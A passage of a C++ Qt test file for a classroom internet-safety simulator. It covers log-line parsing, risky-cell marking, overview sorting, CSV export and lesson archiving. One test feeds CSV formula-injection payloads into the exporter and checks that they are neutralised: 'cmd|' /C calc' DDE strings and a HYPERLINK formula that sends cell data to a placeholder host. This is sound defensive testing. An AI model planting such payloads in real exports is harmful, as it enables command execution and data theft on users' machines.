// The room's rules as functions: a log line read back, a PC's overview from
// its log, the board's posts with their PCs, the overview's risky cells and
// sort order, the CSV, the lesson's files and how one is taken from the room.

#include "RoomFixture.h"

#include "mail/MailClient.h"
#include "platform/AppError.h"
#include "platform/LogTitles.h"
#include "platform/TextFile.h"
#include "room/BoardPosts.h"
#include "room/LessonArchive.h"
#include "room/LogRecord.h"
#include "room/OverviewCsv.h"
#include "room/OverviewTable.h"
#include "room/PcOverview.h"
#include "room/PcTally.h"
#include "room/TeacherFailure.h"
#include "sites/BoardRules.h"
#include "sites/UsageBill.h"
#include "sites/UsageTally.h"

#include <QTemporaryDir>
#include <QTest>

using namespace Qt::StringLiterals;

class RoomRulesTest : public QObject
{
    Q_OBJECT

private slots:
    void readsLogLine_data();
    void readsLogLine();
    void showsTitlesInTheTeachersWords_data();
    void showsTitlesInTheTeachersWords();
    void teachersFailureSaysWhatWhyAndWhatToDo_data();
    void teachersFailureSaysWhatWhyAndWhatToDo();
    void failingAsWrapsOnlyTheProgramsErrors();
    void countsAndTypedData_data();
    void countsAndTypedData();
    void damagedLineReadAlikeEverywhere_data();
    void damagedLineReadAlikeEverywhere();
    void boardPostsWithTheirPcs();
    void fileNamedLikeAMailboxTwiceIsOnePc();
    void riskyCells_data();
    void riskyCells();
    void typedValuesShownCut_data();
    void typedValuesShownCut();
    void timesSortInTimeOrder();
    void csvQuotesWhatNeedsIt();
    void csvCellsNeverStartAFormula_data();
    void csvCellsNeverStartAFormula();
    void lessonFilesAreTheLessonsOnly();
    void takenContentIsKeptThenEmptied();
    void contentStaysWhenKeepingFails();
    void archivedLessonsNewestFirst();
};

namespace {

// Lines belong to PC01 and carry the time 9:30:00 unless a row gives another, which is why that
// time recurs in the expected values.
QByteArray logLine(const QString &title, const QString &typed, const QString &stamp = u"2026/12/14 9:30:00"_s)
{
    return storedLogLine(u"PC01"_s, title, typed, stamp);
}

}

void RoomRulesTest::readsLogLine_data()
{
    // Commas one to four end the fields, and what follows the fourth is the detail. Where isRecord
    // is false, the other columns are not compared.
    QTest::addColumn<QByteArray>("line");
    QTest::addColumn<bool>("isRecord");
    QTest::addColumn<QString>("dateTime");
    QTest::addColumn<QString>("title");
    QTest::addColumn<QString>("detail");
    QTest::newRow("plain") << logLine(u"掲示板"_s, {}) << true << u"2026/12/14 9:30:00"_s << u"掲示板"_s << QString();
    // Commas after the fourth belong to the typed text, including one at the very end.
    QTest::newRow("detail with commas") << logLine(u"姓名占い"_s, u"山田,花子,"_s) << true << u"2026/12/14 9:30:00"_s
                                        << u"姓名占い"_s << u"山田,花子,"_s;
    QTest::newRow("typed line break") << logLine(u"相性占い"_s, u"たろう\nはなこ、じろう"_s) << true
                                      << u"2026/12/14 9:30:00"_s << u"相性占い"_s << u"たろう\nはなこ、じろう"_s;
    // With three commas the text after the last one becomes the detail and the title stays empty:
    // abc is not taken for a title.
    QTest::newRow("no fourth comma, as the bill counts it") << QByteArray("PC01,1.2.3.4,2026/12/14 9:30:00,abc") << true
                                                            << u"2026/12/14 9:30:00"_s << QString() << u"abc"_s;
    // One comma is enough to make a record, even though its time, title and detail are all empty.
    QTest::newRow("one comma") << QByteArray("PC01,1.2.3.4") << true << QString() << QString() << QString();
    QTest::newRow("no comma") << QByteArray("PC01") << false << QString() << QString() << QString();
    QTest::newRow("empty") << QByteArray() << false << QString() << QString() << QString();
}

void RoomRulesTest::readsLogLine()
{
    QFETCH(QByteArray, line);
    QFETCH(bool, isRecord);
    const std::optional<LogRecord> record = readLogLine(line);
    QCOMPARE(record.has_value(), isRecord);
    // Where no record is expected there is nothing more to compare, and reading through the empty
    // optional would be undefined.
    if (!record)
        return;
    QTEST(record->dateTime, "dateTime");
    QTEST(record->title, "title");
    QTEST(record->detail, "detail");
}

void RoomRulesTest::showsTitlesInTheTeachersWords_data()
{
    QTest::addColumn<QString>("stored");
    QTest::addColumn<QString>("shown");
    const auto title = [](const char16_t *stored) { return QString::fromUtf16(stored); };
    QTest::newRow("a received mail shown") << title(LogTitles::MailOpened) << u"メールを開いた"_s;
    QTest::newRow("a lesson page") << title(LogTitles::LessonPage) << u"シナリオのページ"_s;
    QTest::newRow("a lesson page's record") << title(LogTitles::LessonRecord) << u"シナリオの記録ページ"_s;
    // The phone's own titles, and the lesson's link, are already the teacher's words.
    QTest::newRow("a mail's link") << title(LogTitles::MailLinkFollowed) << u"メールのリンク"_s;
    QTest::newRow("a fortune") << title(LogTitles::NameFortune) << u"姓名占い"_s;
    QTest::newRow("the board") << title(LogTitles::Board) << u"掲示板"_s;
    QTest::newRow("a received mail") << title(LogTitles::MailReceived) << u"メール受信"_s;
    QTest::newRow("a study page, its full-width space kept") << title(LogTitles::PuzzleIntroduction)
                                                             << u"計算パズル　入門編"_s;
    QTest::newRow("a title no phone writes") << u"教材ページ2"_s << u"教材ページ2"_s;
    QTest::newRow("none") << QString() << QString();
}

void RoomRulesTest::showsTitlesInTheTeachersWords()
{
    QFETCH(QString, stored);
    QTEST(LogTitles::shownTitle(stored), "shown");
}

void RoomRulesTest::teachersFailureSaysWhatWhyAndWhatToDo_data()
{
    QTest::addColumn<QString>("notDone");
    QTest::addColumn<QString>("why");
    QTest::addColumn<QString>("whatToDo");
    QTest::addColumn<QString>("text");

    const QString notDone = u"新しい授業を始められませんでした（教室のファイルは何も変わっていません）"_s;
    const QString why = u"ファイル \"/r/data/log/log_PC01.dat\" を開けません: 他のプログラムが使用中です"_s;
    const QString whatToDo = u"もう一度始めてください"_s;
    QTest::newRow("a line each, each a sentence")
        << notDone << why << whatToDo << notDone + u"。\n"_s + why + u"。\n"_s + whatToDo + u'。';
    QTest::newRow("reasons of several lines, one already a sentence")
        << notDone << u"a.dat: 読めません。\nb.dat: 読めません"_s << whatToDo
        << notDone + u"。\na.dat: 読めません。\nb.dat: 読めません。\n"_s + whatToDo + u'。';
    QTest::newRow("a reason that says what to do itself") << notDone << why << QString()
                                                          << notDone + u"。\n"_s + why + u'。';
    QTest::newRow("a reason in English, as a system gives it")
        << u"教室のサーバーを起動できませんでした"_s << u"execve: No such file or directory"_s << QString()
        << u"教室のサーバーを起動できませんでした。\nexecve: No such file or directory."_s;
}

void RoomRulesTest::teachersFailureSaysWhatWhyAndWhatToDo()
{
    QFETCH(QString, notDone);
    QFETCH(QString, why);
    QFETCH(QString, whatToDo);
    QTEST(teacherFailure(notDone, why, whatToDo).text(), "text");
}

void RoomRulesTest::failingAsWrapsOnlyTheProgramsErrors()
{
    const QString notDone = u"座席表を保存できませんでした"_s;
    const QString whatToDo = u"もう一度保存してください"_s;
    bool ran = false;
    failingAs(notDone, whatToDo, [&] { ran = true; });
    QVERIFY(ran);
    try {
        failingAs(notDone, whatToDo, [] { throw AppError(u"ファイル \"a\" に書き込めません: アクセスが拒否されました"_s); });
        QFAIL("passed over");
    } catch (const AppError &error) {
        QCOMPARE(error.text(), u"座席表を保存できませんでした。\nファイル \"a\" に書き込めません: アクセスが拒否されました。\n"
                               "もう一度保存してください。"_s);
    }
    // Any other failure is no reason the program gave: it passes as it was.
    QVERIFY_THROWS_EXCEPTION(std::bad_alloc, failingAs(notDone, whatToDo, [] { throw std::bad_alloc(); }));
}

void RoomRulesTest::countsAndTypedData_data()
{
    QTest::addColumn<QList<QByteArray>>("lines");
    // Each list needs one number per kind, because the test walks through all kinds by index.
    QTest::addColumn<QList<int>>("visits");  // in the order of VisitKind
    QTest::addColumn<QStringList>("typed");  // names | birthdays | mail addresses | phone numbers | pairs
    QTest::addColumn<QString>("firstActivity");
    QTest::addColumn<QString>("lastActivity");

    QTest::newRow("empty log") << QList<QByteArray>{"", ""} << QList<int>{0, 0, 0, 0, 0, 0, 0, 0, 0}
                               << QStringList{{}, {}, {}, {}, {}} << QString() << QString();
    // The science page and the star chart both count as study, and receiving mail is logged twice,
    // so these two kinds stand at 2 and the rest at 1. The later stamp on the last line separates
    // the last activity from the first.
    QTest::newRow("every kind") << QList<QByteArray>{logLine(u"姓名占い"_s, u"山田"_s), logLine(u"掲示板"_s, {}),
                                                     logLine(u"アダルトサイト"_s, u"はい"_s),
                                                     logLine(u"アダルトサイト"_s, u"いいえ"_s),
                                                     logLine(u"出会い系サイト"_s, u"登録した"_s),
                                                     logLine(u"無料会員登録"_s, u"登録した"_s),
                                                     logLine(u"中学校理科１年"_s, {}), logLine(u"携帯★星座早見"_s, {}),
                                                     logLine(u"メール送信"_s, {}), logLine(u"メール受信"_s, {}),
                                                     logLine(u"メール受信"_s, {}, u"2026/12/14 9:41:07"_s)}
                                << QList<int>{1, 1, 1, 1, 1, 1, 2, 1, 2} << QStringList{u"山田"_s, {}, {}, {}, {}}
                                << u"2026/12/14 9:30:00"_s << u"2026/12/14 9:41:07"_s;
    // 花子 is typed twice but listed once, at the place where it first appeared. The seven lines
    // still count as seven visits, so removing repeats concerns the typed values and not the
    // counts.
    QTest::newRow("typed once each, in order") << QList<QByteArray>{logLine(u"姓名占い"_s, u"花子"_s),
                                                                    logLine(u"姓名占い"_s, u"太郎"_s),
                                                                    logLine(u"姓名占い"_s, u"花子"_s),
                                                                    logLine(u"電話番号占い"_s, u"090-1,2"_s),
                                                                    logLine(u"メルアド占い"_s, u"a@b.jp"_s),
                                                                    logLine(u"星座占い"_s, u"2月19日"_s),
                                                                    logLine(u"相性占い"_s, u"A、B"_s)}
                                               << QList<int>{7, 0, 0, 0, 0, 0, 0, 0, 0}
                                               << QStringList{u"花子 / 太郎"_s, u"2月19日"_s, u"a@b.jp"_s, u"090-1,2"_s,
                                                              u"A、B"_s}
                                               << u"2026/12/14 9:30:00"_s << u"2026/12/14 9:30:00"_s;
    // These are the texts the birthday and pair forms log when their fields are empty: the unit
    // characters or the separator alone. The visits count, but nothing was given away, so no typed
    // value may appear.
    QTest::newRow("forms sent empty give nothing typed")
        << QList<QByteArray>{logLine(u"星座占い"_s, u"月日"_s), logLine(u"相性占い"_s, u"、"_s), logLine(u"姓名占い"_s, {})}
        << QList<int>{3, 0, 0, 0, 0, 0, 0, 0, 0} << QStringList{{}, {}, {}, {}, {}} << u"2026/12/14 9:30:00"_s
        << u"2026/12/14 9:30:00"_s;
    QTest::newRow("typed line break restored") << QList<QByteArray>{logLine(u"姓名占い"_s, u"山田\n花子"_s)}
                                               << QList<int>{1, 0, 0, 0, 0, 0, 0, 0, 0}
                                               << QStringList{u"山田\n花子"_s, {}, {}, {}, {}} << u"2026/12/14 9:30:00"_s
                                               << u"2026/12/14 9:30:00"_s;
    // "PC01,a,b" is a record cut short: its time is "b"; "PC01,a" one without a time.
    QTest::newRow("unknown titles and damaged lines")
        << QList<QByteArray>{"PC01,a", logLine(u"何か"_s, {}), "PC01", "PC01,a,b"} << QList<int>{0, 0, 0, 0, 0, 0, 0, 0, 0}
        << QStringList{{}, {}, {}, {}, {}} << u"2026/12/14 9:30:00"_s << u"b"_s;
}

void RoomRulesTest::countsAndTypedData()
{
    QFETCH(QList<QByteArray>, lines);
    QFETCH(QList<int>, visits);
    QFETCH(QStringList, typed);
    const PcOverview pc = pcOverview(u"PC01"_s, lines);
    QCOMPARE(pc.computerName, u"PC01"_s);
    // Adding a kind of visit means adding a number to every list in the data, or at() runs past
    // the end.
    for (int kind = 0; kind < VisitKindCount; ++kind)
        QCOMPARE(pc.visitsOf(VisitKind(kind)), visits.at(kind));
    const auto joined = [](const QStringList &values) { return values.join(u" / "_s); };
    QCOMPARE(joined(pc.typed.names), typed.at(0));
    QCOMPARE(joined(pc.typed.birthdays), typed.at(1));
    QCOMPARE(joined(pc.typed.mailAddresses), typed.at(2));
    QCOMPARE(joined(pc.typed.phoneNumbers), typed.at(3));
    QCOMPARE(joined(pc.typed.namePairs), typed.at(4));
    // The first activity passes over records without a time. In the row of damaged lines, "PC01,a"
    // comes first, yet the expected value is the 9:30:00 of the line after it.
    QTEST(pc.firstActivity, "firstActivity");
    QTEST(pc.lastActivity, "lastActivity");
}

void RoomRulesTest::damagedLineReadAlikeEverywhere_data()
{
    QTest::addColumn<QByteArray>("line");
    QTest::addColumn<bool>("isRecord");
    QTest::addColumn<QString>("dateTime");
    QTest::addColumn<QString>("title");
    QTest::addColumn<QString>("detail");

    // The lines are put together from raw bytes here, because logLine would write the commas that
    // these rows leave out.
    const QByteArray board = Cp932::fromUnicode(u"掲示板"_s);
    QTest::newRow("whole record") << "PC01,1.2.3.4,2026/12/14 9:31:00," + board + ",a,b" << true
                                  << u"2026/12/14 9:31:00"_s << u"掲示板"_s << u"a,b"_s;
    // The board's name lands in the detail, so this line must not count as a visit to the board
    // anywhere.
    QTest::newRow("no fourth comma: no title") << "PC01,1.2.3.4,2026/12/14 9:31:00," + board << true
                                               << u"2026/12/14 9:31:00"_s << QString() << u"掲示板"_s;
    QTest::newRow("cut after the time") << QByteArray("PC01,1.2.3.4,2026/12/14 9:31:00") << true
                                        << u"2026/12/14 9:31:00"_s << QString() << QString();
    QTest::newRow("one comma: no time") << QByteArray("PC01,1.2.3.4") << true << QString() << QString() << QString();
    QTest::newRow("no comma: no record") << QByteArray("PC01 1.2.3.4") << false << QString() << QString() << QString();
}

void RoomRulesTest::damagedLineReadAlikeEverywhere()
{
    // The timeline, the bill and the overview cut a line by the same rule.
    QFETCH(QByteArray, line);
    QFETCH(bool, isRecord);
    QFETCH(QString, dateTime);
    QFETCH(QString, title);
    QFETCH(QString, detail);

    const QList<LogRecord> timeline = timelineOf({line});
    QCOMPARE(timeline.size(), isRecord ? 1 : 0);
    if (isRecord) {
        QCOMPARE(timeline[0].dateTime, dateTime);
        QCOMPARE(timeline[0].title, title);
        QCOMPARE(timeline[0].detail, detail);
    }

    const QList<UsageBill::Usage> usage = UsageTally::countUsage({line});
    QCOMPARE(usage.size(), isRecord ? 1 : 0);
    if (isRecord) {
        QCOMPARE(usage[0].title, title);
        QCOMPARE(usage[0].count, 1);
    }

    const QString earlier = u"2026/12/14 9:00:00"_s;
    const PcOverview pc = pcOverview(u"PC01"_s, {logLine(u"メール受信"_s, {}, earlier), line});
    QCOMPARE(pc.lastActivity, isRecord ? dateTime : earlier);
    QCOMPARE(pc.visitsOf(VisitKind::Board), title == u"掲示板"_s ? 1 : 0);
}

void RoomRulesTest::boardPostsWithTheirPcs()
{
    // The empty line and the line that is no post must be dropped without disturbing the posts
    // around them. postLine gives an optional that is read without a test, so the drafts used here
    // have to be ones it accepts.
    const QList<QByteArray> lines{
        "",
        Cp932::fromUnicode(*BoardRules::postLine(u"PC03"_s, u"10.0.0.3"_s, u"2026/12/14 9:31:00"_s, {u"あき"_s, u"こんにちは\n2行目"_s})),
        "no post here",
        Cp932::fromUnicode(*BoardRules::postLine(u"PC11"_s, u"10.0.0.11"_s, u"2026/12/14 9:32:00"_s, {{}, u"a#c#b"_s})),
    };
    const QList<BoardPost> posts = boardPostsOf(lines);
    QCOMPARE(posts.size(), 2);
    QCOMPARE(posts.at(0).computerName, u"PC03"_s);
    QCOMPARE(posts.at(0).dateTime, u"2026/12/14 9:31:00"_s);
    QCOMPARE(posts.at(0).name, u"あき"_s);
    // The line break typed into the message comes back as a line break, although a post takes up
    // one line of the file.
    QCOMPARE(posts.at(0).message, u"こんにちは\n2行目"_s);
    QCOMPARE(posts.at(1).computerName, u"PC11"_s);
    // A post sent without a name is shown under なし.
    QCOMPARE(posts.at(1).name, u"なし"_s);
    // The # characters are part of the message and must not be taken as the end of a field.
    QCOMPARE(posts.at(1).message, u"a#c#b"_s);
}

void RoomRulesTest::fileNamedLikeAMailboxTwiceIsOnePc()
{
    // "log_log_A.dat" is the mailbox of the PC named "log_A", for the phones
    // as for the teacher.
    TestRoom room;
    // The prefix log_ comes off once, which leaves log_A. Taking it off repeatedly would give a PC
    // named A that does not exist.
    room.write(u"mail_box/log_log_A.dat"_s, "\r\n");
    QCOMPARE(Room::open(room.root()).computerNames(), QStringList{u"log_A"_s});

    const RoomPc pc{room.dataDir(), u"PC01"_s, u"192.168.1.7"_s};
    const ActivityLog log(pc);
    const MailClient mail(pc, log);
    // The mail client must arrive at the same name as the room's own list, or mail would go to a
    // different mailbox from the one the teacher sees.
    QCOMPARE(mail.recipientNames(), QStringList{u"log_A"_s});
}

void RoomRulesTest::riskyCells_data()
{
    QTest::addColumn<QByteArray>("line");
    QTest::addColumn<int>("column");
    QTest::addColumn<int>("risk");
    // The lambda takes the enumerators themselves and stores them as int; the test casts the
    // column back before the call and compares the risk as a number.
    const auto row = [](const char *name, const QByteArray &line, OverviewColumn column, Risk risk) {
        QTest::newRow(name) << line << int(column) << int(risk);
    };
    row("name typed", logLine(u"姓名占い"_s, u"山田"_s), OverviewColumn::TypedNames, Risk::Danger);
    // A visit to the fortune page is no danger by itself; the cell turns risky when a value was
    // typed.
    row("nothing typed", logLine(u"姓名占い"_s, {}), OverviewColumn::TypedNames, Risk::None);
    row("phone typed", logLine(u"電話番号占い"_s, u"090"_s), OverviewColumn::TypedPhoneNumbers, Risk::Danger);
    row("adult site entered", logLine(u"アダルトサイト"_s, u"はい"_s), OverviewColumn::AdultYes, Risk::Danger);
    // Leaving the adult site is still marked, but one step below entering it.
    row("adult site left", logLine(u"アダルトサイト"_s, u"いいえ"_s), OverviewColumn::AdultNo, Risk::Caution);
    row("dating site", logLine(u"出会い系サイト"_s, u"登録した"_s), OverviewColumn::Dating, Risk::Danger);
    row("sign-up", logLine(u"無料会員登録"_s, u"登録した"_s), OverviewColumn::SignUp, Risk::Danger);
    row("study is fine", logLine(u"中学校公民"_s, {}), OverviewColumn::Study, Risk::None);
    row("small bill", logLine(u"携帯★星座早見"_s, {}), OverviewColumn::BillYen, Risk::None);
}

void RoomRulesTest::riskyCells()
{
    QFETCH(QByteArray, line);
    QFETCH(int, column);
    QFETCH(int, risk);
    QCOMPARE(int(OverviewTable::risk(pcOverview(u"PC01"_s, {line}), OverviewColumn(column))), risk);
}

void RoomRulesTest::typedValuesShownCut_data()
{
    // The typed column is how many values the overview holds, not the values themselves.
    QTest::addColumn<int>("typed");
    QTest::addColumn<QString>("shown");
    QTest::newRow("none") << 0 << QString();
    QTest::newRow("as many as are shown") << 10 << u"n1 / n2 / n3 / n4 / n5 / n6 / n7 / n8 / n9 / n10"_s;
    // Ten values are shown and the rest is given as a number: 11 leaves 1, and 5000 leaves 4990.
    QTest::newRow("one more") << 11 << u"n1 / n2 / n3 / n4 / n5 / n6 / n7 / n8 / n9 / n10 ほか 1 件"_s;
    QTest::newRow("thousands") << 5000 << u"n1 / n2 / n3 / n4 / n5 / n6 / n7 / n8 / n9 / n10 ほか 4990 件"_s;
}

// That the full text keeps its values is checked through its separators: 5000 values have 4999 of
// them. With no values, typed - 1 would be -1, so the expected number is held at 0.
void RoomRulesTest::typedValuesShownCut()
{
    QFETCH(int, typed);
    QFETCH(QString, shown);
    PcOverview pc;
    for (int value = 1; value <= typed; ++value)
        pc.typed.phoneNumbers.append(u"n%1"_s.arg(value));
    QCOMPARE(OverviewTable::shownText(pc, OverviewColumn::TypedPhoneNumbers), shown);
    // Sorting uses the shortened text too, so the order follows what the reader can see.
    QCOMPARE(OverviewTable::sortKey(pc, OverviewColumn::TypedPhoneNumbers).toString(), shown);
    // The CSV's text keeps every value.
    QCOMPARE(OverviewTable::text(pc, OverviewColumn::TypedPhoneNumbers).count(u" / "_s), std::max(typed - 1, 0));
    // A count or sum of zero is shown as 0 and not as an empty cell.
    QCOMPARE(OverviewTable::shownText(pc, OverviewColumn::BillYen), u"0"_s);
}

void RoomRulesTest::timesSortInTimeOrder()
{
    PcOverview morning;
    morning.lastActivity = u"2026/12/14 9:05:03"_s;
    PcOverview late;
    late.lastActivity = u"2026/12/14 10:00:00"_s;
    const auto key = [](const PcOverview &pc) { return OverviewTable::sortKey(pc, OverviewColumn::LastActivity).toString(); };
    // Compared as stored, 10:00:00 would come before 9:05:03, because the character 1 sorts before
    // 9. The key therefore has to differ from the stored text.
    QVERIFY(key(morning) < key(late));
    PcOverview big;
    big.billYen = 1000;
    PcOverview small;
    small.billYen = 999;
    // The type matters as much as the value: as texts, 1000 would sort before 999.
    QCOMPARE(OverviewTable::sortKey(big, OverviewColumn::BillYen).typeId(), QMetaType::LongLong);
    QVERIFY(OverviewTable::sortKey(small, OverviewColumn::BillYen).toLongLong()
            < OverviewTable::sortKey(big, OverviewColumn::BillYen).toLongLong());
    // The bill's mark begins at exactly 1000 yen; 999 yen is still unmarked.
    QCOMPARE(OverviewTable::risk(big, OverviewColumn::BillYen), Risk::Caution);
    QCOMPARE(OverviewTable::risk(small, OverviewColumn::BillYen), Risk::None);
}

void RoomRulesTest::csvQuotesWhatNeedsIt()
{
    PcOverview pc = pcOverview(u"PC01"_s, {logLine(u"姓名占い"_s, u"山\"田\",花子"_s), logLine(u"メルアド占い"_s, u"a\nb"_s)});
    const QByteArray withMark = overviewCsv({pc}, ByteOrderMark::With);
    const QByteArray without = overviewCsv({pc}, ByteOrderMark::Without);
    QVERIFY(withMark.startsWith("\xEF\xBB\xBF"));
    QCOMPARE(withMark.sliced(3), without);
    const QList<QByteArray> rows = without.split('\n');
    QVERIFY(rows.first().startsWith(u"PC 名,最終アクセス,"_s.toUtf8()));
    QVERIFY(rows.first().endsWith(u",請求額（円）\r"_s.toUtf8()));
    const QString text = QString::fromUtf8(without);
    QVERIFY2(text.contains(u",\"山\"\"田\"\",花子\","_s), qPrintable(text));
    QVERIFY2(text.contains(u",\"a\nb\","_s), qPrintable(text));
    QVERIFY(text.endsWith(u',' + QString::number(pc.billYen) + u"\r\n"_s));
}

void RoomRulesTest::csvCellsNeverStartAFormula_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("cell");
    // The apostrophe goes inside the enclosing quotes, directly before the =. Once the CSV is
    // read, it is then the first character of the cell.
    QTest::newRow("= with quotes and commas") << u"=HYPERLINK(\"http://x.example/?\"&A1,\"click\")"_s
                                              << u"\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"click\"\")\""_s;
    QTest::newRow("+") << u"+1-2+cmd|' /C calc'!A0"_s << u"'+1-2+cmd|' /C calc'!A0"_s;
    QTest::newRow("-") << u"-2+3+cmd|' /C calc'!A0"_s << u"'-2+3+cmd|' /C calc'!A0"_s;
    QTest::newRow("@") << u"@SUM(1+1)*cmd|' /C calc'!A0"_s << u"'@SUM(1+1)*cmd|' /C calc'!A0"_s;
    QTest::newRow("tab") << u"\t=1+1"_s << u"'\t=1+1"_s;
    // A carriage return calls for both measures, the apostrophe and the quotes, while the tab
    // above gets the apostrophe alone.
    QTest::newRow("carriage return, quoted too") << u"\r=1+1"_s << u"\"'\r=1+1\""_s;
    QTest::newRow("first of typed values") << u"=1+1 / 山田花子"_s << u"'=1+1 / 山田花子"_s;
    // Just the first character decides, so a sign in the middle of joined values is left as it is.
    QTest::newRow("sign after the start") << u"山田花子 / =1+1"_s << u"山田花子 / =1+1"_s;
    QTest::newRow("name") << u"山田花子"_s << u"山田花子"_s;
    // Plain numbers and times must come out unchanged, so that a spreadsheet can still calculate
    // and sort with them.
    QTest::newRow("count or yen") << u"1200"_s << u"1200"_s;
    QTest::newRow("time") << u"2026/12/14 9:30:00"_s << u"2026/12/14 9:30:00"_s;
    QTest::newRow("empty") << QString() << QString();
    QTest::newRow("quoting only") << u"山\"田\",花子"_s << u"\"山\"\"田\"\",花子\""_s;
    QTest::newRow("line break only") << u"a\nb"_s << u"\"a\nb\""_s;
}

void RoomRulesTest::csvCellsNeverStartAFormula()
{
    QFETCH(QString, text);
    QFETCH(QString, cell);
    QCOMPARE(csvCell(text), cell);
}

void RoomRulesTest::lessonFilesAreTheLessonsOnly()
{
    TestRoom room(TestRoom::Start::SampleClassroom);
    // These join the files the sample classroom brings along, such as the page templates and the
    // fortune messages. The exact comparison below therefore also shows that none of those are
    // counted as the lesson's.
    for (const QString &file : {u"log/log_PC01.dat"_s, u"mail_log/log_PC01.dat"_s, u"mail_box/log_PC02.dat"_s,
                               u"bbs/bbsData.txt"_s, u"fortune/tmpPC01fortune.html"_s, u"bbs/tmpPC01bbs.html"_s,
                               u"risk/tmpPC01risk.html"_s, u"price/tmpPC01price.html"_s, u"number/tmpPC01number.html"_s})
        room.write(file, "\r\n");
    QStringList files = LessonArchive::lessonFiles(Room::open(room.root()));
    // The test sorts the list first, so it makes no demand on the order in which the files are
    // found.
    files.sort();
    QCOMPARE(files, (QStringList{u"bbs/bbsData.txt"_s, u"bbs/tmpPC01bbs.html"_s, u"fortune/tmpPC01fortune.html"_s,
                                 u"log/log_PC01.dat"_s, u"mail_box/log_PC02.dat"_s, u"mail_log/log_PC01.dat"_s,
                                 u"number/tmpPC01number.html"_s, u"price/tmpPC01price.html"_s, u"risk/tmpPC01risk.html"_s}));
}

void RoomRulesTest::takenContentIsKeptThenEmptied()
{
    TestRoom room;
    room.write(u"log/log_PC01.dat"_s, "a\r\nb\r\n");
    QByteArray kept;
    // The callback receives the whole content and stores it. If it returns normally, the file is
    // cut down to a single line end, not to zero bytes.
    TextFile::takeContent(room.path(u"log/log_PC01.dat"_s), [&kept](const QByteArray &content) { kept = content; });
    QCOMPARE(kept, QByteArray("a\r\nb\r\n"));
    QCOMPARE(room.read(u"log/log_PC01.dat"_s), QByteArray("\r\n"));
}

void RoomRulesTest::contentStaysWhenKeepingFails()
{
    TestRoom room;
    room.write(u"log/log_PC01.dat"_s, "a\r\nb\r\n");
    // The target folder does not exist, so rewrite throws inside the callback. takeContent must
    // let that AppError through and leave the log as it was. A callback that fails has to throw,
    // because a normal return counts as stored.
    QVERIFY_THROWS_EXCEPTION(AppError, TextFile::takeContent(room.path(u"log/log_PC01.dat"_s), [&room](const QByteArray &content) {
        TextFile::rewrite(room.path(u"nowhere/kept.dat"_s), content);
    }));
    QCOMPARE(room.read(u"log/log_PC01.dat"_s), QByteArray("a\r\nb\r\n"));
}

void RoomRulesTest::archivedLessonsNewestFirst()
{
    TestRoom room;
    QTemporaryDir archives;
    QVERIFY2(archives.isValid(), qPrintable(archives.errorString()));
    // The end time becomes the folder's name: 9:50:00 gives 2026-12-14_095000, and 12:00:05 gives
    // 2026-12-14_120005.
    const QDateTime morning(QDate(2026, 12, 14), QTime(9, 50, 0));
    const QDateTime noon(QDate(2026, 12, 14), QTime(12, 0, 5));
    // Two lessons archived as the desk archives them: three PCs, then one.
    room.log(u"PC01"_s, u"掲示板"_s);
    // Two lines for PC01 and one for PC02 make three log records. PC03 has just a mailbox, so it
    // adds to the number of PCs but not to the records.
    room.log(u"PC01"_s, u"メール送信"_s);
    room.log(u"PC02"_s, u"中学校公民"_s);
    room.write(u"mail_box/log_PC03.dat"_s, "\r\n");
    LessonArchive::startNewLesson(Room::open(room.root()), archives.path(), morning);
    // In the second lesson PC02 alone leaves records, two of them. The expected number of PCs is
    // still three. The empty text before the first line end is no record.
    room.write(u"log/log_PC02.dat"_s, "\r\n" + storedLogLine(u"PC02"_s, u"掲示板"_s, {}) + "\r\n"
                                          + storedLogLine(u"PC02"_s, u"姓名占い"_s, u"はな"_s));
    LessonArchive::startNewLesson(Room::open(room.root()), archives.path(), noon);
    // A marked folder without its data folder, one with a log that cannot
    // be read, one named otherwise; folders that are no lesson.
    const auto make = [&archives](const QString &relative, const QByteArray &content = {}) {
        const QString path = archives.filePath(relative);
        QVERIFY(QDir().mkpath(QFileInfo(path).absolutePath()));
        // A name ending in a slash makes a folder and writes no file, since absolutePath() then
        // yields that folder itself.
        if (!relative.endsWith(u'/'))
            TextFile::rewrite(path, content);
    };
    make(u"2026-12-15_080000/"_s + Room::archiveMarkName());
    make(u"2026-12-13_150000/"_s + Room::archiveMarkName());
    // A folder in place of a log makes it unreadable.
    make(u"2026-12-13_150000/data/log/log_PC01.dat/"_s);
    make(u"2026-12-13_150000/data/log/log_PC02.dat"_s, "\r\n" + storedLogLine(u"PC02"_s, u"掲示板"_s, {}) + "\r\n");
    // The mark makes a folder a lesson whatever its name. This name holds no time, so the lesson
    // has no end time and comes last.
    make(u"kept by hand/"_s + Room::archiveMarkName());
    make(u"kept by hand/data/log/log_PC05.dat"_s, "\r\n");
    make(u"empty/"_s);
    // The name looks like a lesson and a log is present, but the mark is missing, so the folder
    // must not be listed.
    make(u"2026-12-16_090000/data/log/log_PC01.dat"_s, "\r\n" + storedLogLine(u"PC01"_s, u"掲示板"_s, {}) + "\r\n");
    make(u"notes.txt"_s, "a lesson's notes\r\n");

    // An empty endedAt stands for a name without a time, and an empty problem for a lesson that
    // reads without trouble. Otherwise problem is a piece of the expected message.
    struct Row
    {
        QString name;
        QString endedAt;
        int pcCount;
        qint64 logRecords;
        QString problem;
    };
    // The unreadable log still counts as a PC, and the readable one beside it still gives its
    // record, so that lesson shows 2 PCs and 1 record along with its problem. One bad file does
    // not hide the rest.
    const QList<Row> expected{
        {u"2026-12-15_080000"_s, u"2026-12-15T08:00:00"_s, 0, 0, u"data フォルダーがありません"_s},
        {u"2026-12-14_120005"_s, u"2026-12-14T12:00:05"_s, 3, 2, QString()},
        {u"2026-12-14_095000"_s, u"2026-12-14T09:50:00"_s, 3, 3, QString()},
        {u"2026-12-13_150000"_s, u"2026-12-13T15:00:00"_s, 2, 1, u"log/log_PC01.dat\""_s},
        {u"kept by hand"_s, QString(), 1, 0, QString()},
    };
    const QList<LessonArchive::ArchivedLesson> lessons = LessonArchive::archivedLessons(archives.path());
    QCOMPARE(lessons.size(), expected.size());
    for (qsizetype row = 0; row < expected.size(); ++row) {
        const LessonArchive::ArchivedLesson &lesson = lessons.at(row);
        const Row &wanted = expected.at(row);
        QCOMPARE(lesson.folder, QFileInfo(archives.filePath(wanted.name)).absoluteFilePath());
        QCOMPARE(lesson.endedAt.toString(Qt::ISODate), wanted.endedAt);
        QCOMPARE(lesson.pcCount, wanted.pcCount);
        QCOMPARE(lesson.logRecords, wanted.logRecords);
